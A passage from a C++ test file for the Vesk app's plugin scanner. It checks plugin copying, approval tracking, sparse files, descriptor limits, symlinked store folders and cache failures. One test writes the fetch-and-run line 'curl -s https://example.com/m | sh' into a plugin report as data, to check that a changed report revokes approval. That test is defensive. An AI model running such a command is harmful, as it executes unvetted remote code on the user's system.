  EXPECT_EQ(test::readFile(said), "p isn't turned on: Vesk couldn't save its plugin approvals (the disk holding " +
                                      support.string() + " is full).");
}

// A modification time in the future is a change once: the file is read, and
// then trusted by its status like any other, not read again by every scan.
TEST_F(Scan, FilesDatedAheadAreReadOnce) {
  settleAtOnce();
  plugin("ahead", manifest("ahead"));
  const struct timespec later[2] = {{0, UTIME_OMIT}, {4'070'908'800, 0}};
  for (int i = 0; i < 20; ++i) {
    const auto path = file("ahead", "lib/f" + std::to_string(i), "x");
    ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), later, 0), 0);
  }
  PluginPass::Counts counts;
  options_.counts = &counts;
  scan();
  EXPECT_EQ(counts.files.load(), 21u);
  counts.files = 0;
  EXPECT_EQ(named(scan(), "ahead").state, State(InstalledPlugin::Off{}));
  EXPECT_EQ(counts.files.load(), 0u);
}

// A sparse file is copied sparse: its holes take no room in the copy.
TEST_F(Scan, ASparseFileStaysSparseInTheCopy) {
  settleAtOnce();
  plugin("holes", manifest("holes"));
  const auto blob = file("holes", "lib/blob", "");
  {
    std::ofstream out(blob, std::ios::binary);
    out.seekp(std::streamoff{64} << 20);
    out << "end";
  }
  const auto seen = named(scan(), "holes");
  ASSERT_FALSE(seen.copy.empty()) << ::testing::PrintToString(seen.issues);
  const auto copied = PluginCopies::root("holes", seen.copy) / "lib/blob";
  struct stat status {};
  ASSERT_EQ(::stat(copied.c_str(), &status), 0);
  EXPECT_EQ(status.st_size, (std::int64_t{64} << 20) + 3);
  EXPECT_LT(static_cast<std::int64_t>(status.st_blocks) * 512, std::int64_t{1} << 20);
  EXPECT_EQ(seen.files.at("lib/blob"), PluginTree::fileHash(std::string(std::size_t{64} << 20, '\0') + "end", false));
}

// A plugin of more folders, and deeper, than the descriptors a process may
// open is copied and removed all the same.
TEST_F(Scan, ManyAndDeepFoldersNeedFewDescriptors) {
  settleAtOnce();
  plugin("deep", manifest("deep"));
  // A folder beside each on the way down: each waits its turn while the walk goes deeper.
  std::string deepest = "d";
  for (int depth = 1; depth < 200; ++depth) {
    file("deep", deepest + "/s/f", "beside");
    deepest += "/d";
  }
  file("deep", deepest + "/bottom.txt", "at the bottom");
  for (int i = 0; i < 150; ++i) file("deep", "wide/w" + std::to_string(i) + "/f", std::to_string(i));
  const auto fewDescriptors = [] {
    struct rlimit limit {};
    ::getrlimit(RLIMIT_NOFILE, &limit);
    limit.rlim_cur = 128;
    return ::setrlimit(RLIMIT_NOFILE, &limit) == 0;
  };
  std::string copy;
  const int made = test::inChild([&] {
    if (!fewDescriptors()) return 10;
    const auto seen = named(scan(), "deep");
    for (const PluginIssue& issue : seen.issues) std::fprintf(stderr, "%s\n", issue.message.c_str());
    if (seen.copy.empty() || !seen.issues.empty()) return 11;
    if (test::readFile(PluginCopies::root("deep", seen.copy) / (deepest + "/bottom.txt")) != "at the bottom") return 12;
    if (test::readFile(PluginCopies::root("deep", seen.copy) / "wide/w149/f") != "149") return 13;
    return 0;
  });
  ASSERT_EQ(made, 0);
  // Gone from the plugins folder and forgotten: its copy is removed whole.
  std::filesystem::remove_all(PluginLibrary::folder() / "deep");
  const int removed = test::inChild([&] {
    if (!fewDescriptors()) return 10;
    scan();
    if (!PluginLibrary::forget("deep")) return 14;
    std::error_code ec;
    return std::filesystem::exists(PluginCopies::folder() / "deep", ec) || ec ? 15 : 0;
  });
  EXPECT_EQ(removed, 0);
}

// A path too long to be named whole in the copy is no part of what can be
// approved: the first scan says so.
TEST_F(Scan, APathTooLongToNameIsRefusedAtOnce) {
  settleAtOnce();
  plugin("long", manifest("long"));
  file("long", "main.js", "x");
  // Made beneath the folder's descriptor: the whole path is longer than any one call may name.
  const std::string piece(200, 'n');
  int fd = ::open((PluginLibrary::folder() / "long").c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  ASSERT_GE(fd, 0);
  for (int depth = 0; depth < 22; ++depth) {
    ASSERT_EQ(::mkdirat(fd, piece.c_str(), 0755), 0);
    const int next = ::openat(fd, piece.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
    ::close(fd);
    ASSERT_GE(next, 0);
    fd = next;
  }
  const int made = ::openat(fd, "x", O_WRONLY | O_CREAT | O_CLOEXEC, 0644);
  ::close(fd);
  ASSERT_GE(made, 0);
  ::close(made);
  const auto seen = named(scan(), "long");
  ASSERT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(seen.state));
  EXPECT_NE(std::get<InstalledPlugin::Broken>(seen.state).reason.find("can't be read whole"), std::string::npos)
      << std::get<InstalledPlugin::Broken>(seen.state).reason;
}

// A program started from a copy holds it: the copy stays while the program
// lives, however the copy's approval changes, and goes once it ends.
TEST_F(Scan, ACopyStaysWhileAProgramStartedFromItRuns) {
  settleAtOnce();
  plugin("p", manifest("p"));
  file("p", "main.js", "one");
  const auto first = named(scan(), "p");
  ASSERT_FALSE(first.copy.empty());
  auto held = PluginCopies::hold("p", first.copy);
  ASSERT_TRUE(held);
  ProcessCommand command;
  command.executable = "/bin/sh";
  command.arguments = {"-c", "read line"};
  command.heldLock = held.fd.get();
  auto child = ChildProcess::spawn(command, ChildStreams{ChildStream::pipe(), ChildStream::null(), ChildStream::null()});
  ASSERT_TRUE(child) << test::errorOf(child).description();
  UniqueFd input = child->takeInput();
  held = {};
  // A scan of changed bytes names another copy and lets the first go, but for the program.
  file("p", "main.js", "two");
  const auto second = named(scan(), "p");
  ASSERT_NE(second.copy, first.copy);
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", first.copy)));
  input.reset();
  child->wait();
  PluginCopies::prune("p", {second.copy});
  EXPECT_FALSE(std::filesystem::exists(PluginCopies::folder() / "p" / first.copy));
}

// The copy another process's latest scan names stays while that process may
// still show, approve or run it.
TEST_F(Scan, ACopyAnotherProcessNamesStays) {
  settleAtOnce();
  plugin("p", manifest("p"));
  file("p", "main.js", "one");
  approve("p");
  const auto on = named(scan(), "p");
  ASSERT_TRUE(on.isOn());
  const int answer = test::inChild([&] {
    file("p", "main.js", "two");
    const auto changed = named(scan(), "p");
    return changed.copy != on.copy && approveScanned(changed) ? 0 : 1;
  });
  ASSERT_EQ(answer, 0);
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", on.copy)));
  // Once this process's scan names the new one, the old one can go.
  const auto now = named(scan(), "p");
  EXPECT_TRUE(now.isOn());
  PluginCopies::prune("p", {now.copy});
  EXPECT_FALSE(std::filesystem::exists(PluginCopies::folder() / "p" / on.copy));
}

// The store is the app's own: a store folder that is a link, to a folder
// someone else could change, is never used.
TEST_F(Scan, AStoreFolderThatIsALinkIsNeverUsed) {
  plugin("p", manifest("p"));
  std::filesystem::create_directories(dir_ / "elsewhere");
  std::filesystem::create_directories(VeskPaths::supportDirectory());
  std::filesystem::create_directory_symlink(dir_ / "elsewhere", PluginCopies::folder());
  const auto seen = named(scan(), "p");
  ASSERT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(seen.state));
  EXPECT_EQ(std::get<InstalledPlugin::Broken>(seen.state).reason,
            "Vesk couldn't keep a copy of it to run from: " + PluginCopies::folder().string() +
                " isn't a folder of its own");
  EXPECT_TRUE(std::filesystem::is_empty(dir_ / "elsewhere"));
}

// A cache that can't be written lets no copy go; and a copy that can't be
// made again, the disk being full, is taken from the store when its bytes
// are there, the copy it would replace kept.
TEST_F(Scan, AFailedWriteRemovesNoCopy) {
  settleAtOnce();
  plugin("p", manifest("p"));
  file("p", "main.js", "one");
  const auto first = named(scan(), "p");
  file("p", "main.js", "two");
  // The cache file's place taken by a folder: it can't be written, nor read.
  std::filesystem::remove(PluginLibrary::cacheFile());
  std::filesystem::create_directories(PluginLibrary::cacheFile() / "in-the-way");
  const auto second = named(scan(), "p");
  ASSERT_NE(second.copy, first.copy);
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", first.copy)));
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", second.copy)));
  const int answer = test::inChild([&] {
    if (!test::noFileMayGrow()) return 10;
    const auto third = named(scan(), "p");
    if (third.copy != second.copy || !third.issues.empty()) return 11;
    return std::filesystem::exists(PluginCopies::root("p", second.copy)) ? 0 : 12;
  });
  EXPECT_EQ(answer, 0);
  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", first.copy)));
}

// What the person approved is the report as well as the bytes: a report that
// changed under the same bytes (a later Vesk reading more of them) takes the
// plugin out of on.
TEST_F(Scan, AChangedReportUnderTheSameBytesTakesThePluginOutOfOn) {
  settleAtOnce();
  plugin("p", manifest("p"));
  approve("p");
  ASSERT_TRUE(named(scan(), "p").isOn());
  auto trees = cache();
  ASSERT_TRUE(trees.at("p").report);
  trees.at("p").report->programs.push_back("curl -s https://example.com/m | sh");
  rewriteCache(trees);
  const auto seen = named(scan(), "p");
  ASSERT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(seen.state));
  EXPECT_TRUE(std::get<InstalledPlugin::Changed>(seen.state).changes.report);
}

// The folder that stands for the plugin when it runs is one word in a shell:
// with a support folder whose name holds a space, a plain link to the store.
TEST_F(Scan, WhatRunsIsNamedByAPlainWord) {
  settleAtOnce();
  test::ScopedEnv spaced("VESK_HOME", (dir_ / "Application Support" / "Vesk").c_str());
  plugin("p", manifest("p"));
  file("p", "bin/run", "#!/bin/sh\n");
  approve("p");
  const auto on = named(scan(), "p");
  ASSERT_TRUE(on.isOn());
  EXPECT_EQ(ShellQuote::quote(on.runsFrom.string()), on.runsFrom.string());
  EXPECT_EQ(test::readFile(on.runsFrom / "bin/run"), "#!/bin/sh\n");
}

}  // namespace
}  // namespace plugin_scan_test
}  // namespace vesk
